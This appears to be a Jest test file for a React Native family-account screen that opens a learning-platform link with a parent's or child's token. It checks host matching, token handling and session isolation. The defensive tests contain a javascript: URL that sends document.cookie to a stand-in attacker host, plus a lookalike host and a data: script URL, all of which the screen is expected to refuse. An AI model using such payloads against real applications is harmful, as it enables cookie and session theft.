/**
 * @jest-environment node
 */
import { fireEvent, screen, waitFor } from '@testing-library/react-native';

import type { FamilyChild } from '@/state/user/state';
import { openedURLs, resetLinking } from '@/core/platform/linking/memory';
import { ACCESS_TOKEN_KEY, REFRESH_TOKEN_KEY } from '@/core/platform/storage';
import { storage } from '@/core/platform/storage/memory';
import { toastService } from '@/core/toast/toastService';
import SelectAccount from '@/screens/accounts/family/SelectAccount';
import { connectSession } from '@/state/auth/session';

import { gatewayServer } from '@test/gatewayServer';
import type { RecordedRequest, ScriptedReply } from '@test/recordingServer';
import { renderScreen } from '@test/renderScreen';
import { untilQuiet } from '@test/quiet';

// Jest hoists this call above the imports, so the factory loads the real config itself. Only the
// list of learning platform hosts is replaced, which makes the host of `LINK` a listed one
// whatever the real config holds.
jest.mock('@/core/config/config', () => {
  const actual = jest.requireActual('@/core/config/config');
  return { ...actual, config: { ...actual.config, learningPlatformHosts: ['learn.orvane.example'] } };
});

const server = gatewayServer();

/**
 * The link already carries the parent's token. A screen that appended a token instead of replacing
 * it would end up with two, which `tokensOf` would show.
 */
const LINK = 'https://learn.orvane.example/course/7?lang=en&token=parent-access';
const PARENT = { token: 'parent-access', refreshToken: 'parent-refresh' };
const CLASS = 401;

/**
 * The sign-in name and class ids are loosely typed on purpose, so that rows can hold null names
 * and text ids; the cast brings them back to `FamilyChild`.
 */
const child = (id: number | string, username: unknown, classIds: unknown[]): FamilyChild =>
  ({
    id,
    first_name: `Kid${String(id)}`,
    last_name: 'Rivers',
    username,
    classes: classIds.map((classId) => ({ id: classId })),
  }) as FamilyChild;

const MILO = child(11, 'milo.rivers', [CLASS, 402]);
/**
 * Ava's class id is the text '401' while the active class has the number 401, so she is offered
 * only if ids are compared across both types.
 */
const AVA = child(12, 'ava.rivers', [String(CLASS)]);

function answerLogin(reply: ScriptedReply) {
  server.respond((request: RecordedRequest) =>
    request.url === '/account/login/' ? reply : { status: 200, body: {} },
  );
}

/**
 * A hidden toast counts as none, so text that may remain in the service after `hide` is not taken
 * for a new message.
 */
const lastToast = () => {
  const { toast, visible } = toastService.getState();
  return visible ? toast?.text : undefined;
};

async function renderChoice(
  children: FamilyChild[] = [MILO, AVA],
  activeClass: unknown = { id: CLASS },
  url = LINK,
) {
  // The same pair of tokens goes into device storage and into the store, so a test can check
  // afterwards that neither copy of the parent's session has changed.
  await storage.setItem(ACCESS_TOKEN_KEY, PARENT.token);
  await storage.setItem(REFRESH_TOKEN_KEY, PARENT.refreshToken);
  const view = renderScreen(SelectAccount, {
    route: 'SelectAccount',
    params: { url, userToken: PARENT.token },
    preloadedState: {
      user: { children },
      teacher: { activeClass } as never,
      auth: { token: PARENT.token, refreshToken: PARENT.refreshToken },
    },
  });
  await screen.findByTestId('review_as_parent');
  // The session is tied to the store that this render made, so it can only be connected once the
  // view exists.
  connectSession(view.store.dispatch);
  return view;
}

/**
 * The press comes first because the password field belongs to the modal it opens. Nothing here
 * waits for the reply, so callers must wait for the opened link or the toast.
 */
function signInAs(id: number, password: string) {
  fireEvent.press(screen.getByTestId(`login_child_${id}`));
  fireEvent.changeText(screen.getByTestId('login_password'), password);
  fireEvent.press(screen.getByTestId('child_password_submit'));
}

// The avatars load beside: only the account requests matter here.
const accountRequests = () => server.requests.filter((request) => request.url.startsWith('/account/'));
/**
 * `getAll` keeps duplicates, so a link with two tokens cannot pass for one with a single token.
 * When no link has been opened yet, the fallback address gives an empty list instead of an error.
 */
const tokensOf = (url: string | undefined) =>
  new URL(url ?? 'https://x.invalid').searchParams.getAll('token');

// Storage, opened links and the toast live outside the rendered screen and would otherwise carry
// over from one test to the next.
beforeEach(async () => {
  await storage.clear();
  resetLinking();
  toastService.hide();
});

describe('the accounts offered', () => {
  it.each([
    ['children of the active class, by number or text id', [MILO, AVA], { id: CLASS }, ['11', '12']],
    ['none when no child is in the active class', [child(13, 'zoe', [402])], { id: CLASS }, []],
    ['none without an active class', [MILO, AVA], null, []],
    [
      'not a child without a sign-in name',
      [MILO, child(14, '', [CLASS]), child(15, null, [CLASS])],
      { id: CLASS },
      ['11'],
    ],
  ])('%s', async (_given, children, activeClass, shown) => {
    await renderChoice(children, activeClass);
    // `slice(8)` cuts off the prefix 'account_', so 'account_11' becomes '11'; the order of the
    // cards is checked too.
    expect(screen.queryAllByTestId(/^account_/).map((card) => String(card.props.testID).slice(8))).toEqual(
      shown,
    );
    expect(screen.queryByTestId('accounts_separator') !== null).toBe(shown.length > 0);
  });
});

describe('opening the link', () => {
  it("opens it with the parent's token as its one token", async () => {
    await renderChoice();
    fireEvent.press(screen.getByTestId('review_as_parent'));
    await untilQuiet();
    expect(openedURLs).toHaveLength(1);
    expect(tokensOf(openedURLs[0])).toEqual([PARENT.token]);
    // The path and the `lang` parameter must survive the change of token, with the token following
    // `lang`.
    expect(openedURLs[0]).toContain('/course/7?lang=en&');
  });

  it('adds no token to a link that is not to the learning platform', async () => {
    answerLogin({ body: { access_token: 'milo-access', refresh_token: 'milo-refresh' } });
    // The listed host is only the beginning of this one, so the check must compare the whole host:
    // a match by prefix would add the token here.
    const foreign = 'https://learn.orvane.example.attacker.test/course/7';
    await renderChoice([MILO], { id: CLASS }, foreign);
    fireEvent.press(screen.getByTestId('review_as_parent'));
    signInAs(11, 'Blocks#7');
    // One opening comes from the parent's press and one from the child's sign-in. Both must equal
    // the link as given, so the child's token is withheld as well.
    await waitFor(() => expect(openedURLs).toHaveLength(2));
    expect(openedURLs).toEqual([foreign, foreign]);
  });

  it.each([
    ['a script', 'javascript:fetch("https://attacker.test/?"+document.cookie)', 'javascript'],
    ['a page of data', 'data:text/html,<script>1</script>', 'data'],
  ])('opens no link that is %s, and logs only its scheme', async (_given, hostile, scheme) => {
    // The spy keeps the warning out of the test output and records it. The later check compares
    // the full message, so a log that included the rest of the link would fail.
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    await renderChoice([MILO], { id: CLASS }, hostile);
    fireEvent.press(screen.getByTestId('review_as_parent'));
    await untilQuiet();
    expect(openedURLs).toEqual([]);
    expect(warn).toHaveBeenCalledWith(`[ombrel] Refused to open a link with the scheme "${scheme}"`);
    warn.mockRestore();
  });

  it("signs the child in without the parent's token and opens the link with the child's alone", async () => {
    answerLogin({ body: { access_token: 'milo-access', refresh_token: 'milo-refresh' } });
    const { store } = await renderChoice();
    // Taken before the sign-in, so the whole auth slice can be compared afterwards and not just
    // its token.
    const authBefore = store.getState().auth;
    signInAs(11, 'Blocks#7');
    await waitFor(() => expect(openedURLs).toHaveLength(1));

    const [login] = accountRequests();
    expect(login?.json).toEqual({ username: 'milo.rivers', password: 'Blocks#7' });
    expect(login?.headers.authorization).toBeUndefined();
    // The link came in with 'parent-access', so this exact list proves that the child's token took
    // its place.
    expect(tokensOf(openedURLs[0])).toEqual(['milo-access']);
    // The parent stays signed in; the child's tokens are kept nowhere.
    expect(store.getState().auth).toEqual(authBefore);
    expect(await storage.getItem(ACCESS_TOKEN_KEY)).toBe(PARENT.token);
    // Searching the serialized state covers every slice, wherever a copy of the token or password
    // might have been put.
    expect(JSON.stringify(store.getState())).not.toContain('milo-access');
    expect(JSON.stringify(store.getState())).not.toContain('Blocks#7');
    expect(screen.queryByTestId('login_password')).toBeNull();

    // The next opening starts empty.
    fireEvent.press(screen.getByTestId('login_child_12'));
    expect(screen.getByTestId('login_password')).toHaveProp('value', '');
  });

  // The rows cover each source of the message: `error_description` for a refused sign-in, `detail`
  // for a server error, and a fixed text when the connection drops without a reply.
  it.each([
    [
      'a wrong password (401)',
      { status: 401, body: { error_description: 'Invalid credentials given.' } },
      'Invalid credentials given.',
    ],
    [
      'an unknown user name (400)',
      { status: 400, body: { error_description: 'No such user.' } },
      'No such user.',
    ],
    ['a server error', { status: 500, body: { detail: 'Internal server error' } }, 'Internal server error'],
    ['a dropped connection', { hangUp: true }, 'Something went wrong'],
  ])(
    "after %s shows why, keeps the modal, and leaves the parent's session alone",
    async (_given, reply, shown) => {
      answerLogin(reply);
      const { store } = await renderChoice();
      signInAs(11, 'wrong');
      await waitFor(() => expect(lastToast()).toBe(shown));
      // The toast may appear before any follow-up request is sent, so the test lets things settle
      // before it counts requests and reads the session.
      await untilQuiet();
      expect(openedURLs).toEqual([]);
      expect(screen.getByTestId('login_password')).toBeTruthy();
      // Neither a refresh nor a sign-out: only the one sign-in was sent.
      expect(accountRequests().map((request) => request.url)).toEqual(['/account/login/']);
      expect(store.getState().auth.token).toBe(PARENT.token);
      expect(await storage.getItem(ACCESS_TOKEN_KEY)).toBe(PARENT.token);
    },
  );
});

describe('the password modal', () => {
  it('sends nothing while the field is empty, by the button or the keyboard', async () => {
    await renderChoice();
    fireEvent.press(screen.getByTestId('login_child_11'));
    fireEvent.press(screen.getByTestId('child_password_submit'));
    fireEvent(screen.getByTestId('login_password'), 'submitEditing');
    // A request that must not happen cannot be waited for, so the check runs only after both
    // attempts have had time to send one.
    await untilQuiet();
    expect(accountRequests()).toEqual([]);
  });

  it('signs in from the keyboard submit key too', async () => {
    answerLogin({ body: { access_token: 'ava-access', refresh_token: 'ava-refresh' } });
    await renderChoice();
    fireEvent.press(screen.getByTestId('login_child_12'));
    fireEvent.changeText(screen.getByTestId('login_password'), 'Stars#9');
    fireEvent(screen.getByTestId('login_password'), 'submitEditing');
    // Until the link opens, `tokensOf` returns an empty list, so this keeps retrying until the
    // child's token arrives.
    await waitFor(() => expect(tokensOf(openedURLs[0])).toEqual(['ava-access']));
    expect(accountRequests()[0]?.json).toEqual({ username: 'ava.rivers', password: 'Stars#9' });
  });

  it('opens empty for the next child after a failed try', async () => {
    answerLogin({ status: 401, body: { error_description: 'Invalid credentials given.' } });
    await renderChoice();
    signInAs(11, 'wrong');
    // The failed attempt must be over before the modal is closed; then 'wrong', typed for child
    // 11, must not show up for child 12.
    await waitFor(() => expect(lastToast()).toBe('Invalid credentials given.'));
    fireEvent.press(screen.getByTestId('child_password_close'));
    fireEvent.press(screen.getByTestId('login_child_12'));
    expect(screen.getByTestId('login_password')).toHaveProp('value', '');
  });

  it('shows and hides the typed password', async () => {
    await renderChoice();
    fireEvent.press(screen.getByTestId('login_child_11'));
    expect(screen.getByTestId('login_password')).toHaveProp('secureTextEntry', true);
    // The label names what a press will do, not the current state: 'Show' while the password is
    // masked, 'Hide' once it is readable.
    expect(screen.getByTestId('show_password')).toHaveTextContent('Show');
    fireEvent.press(screen.getByTestId('show_password'));
    expect(screen.getByTestId('login_password')).toHaveProp('secureTextEntry', false);
    expect(screen.getByTestId('show_password')).toHaveTextContent('Hide');
  });
});
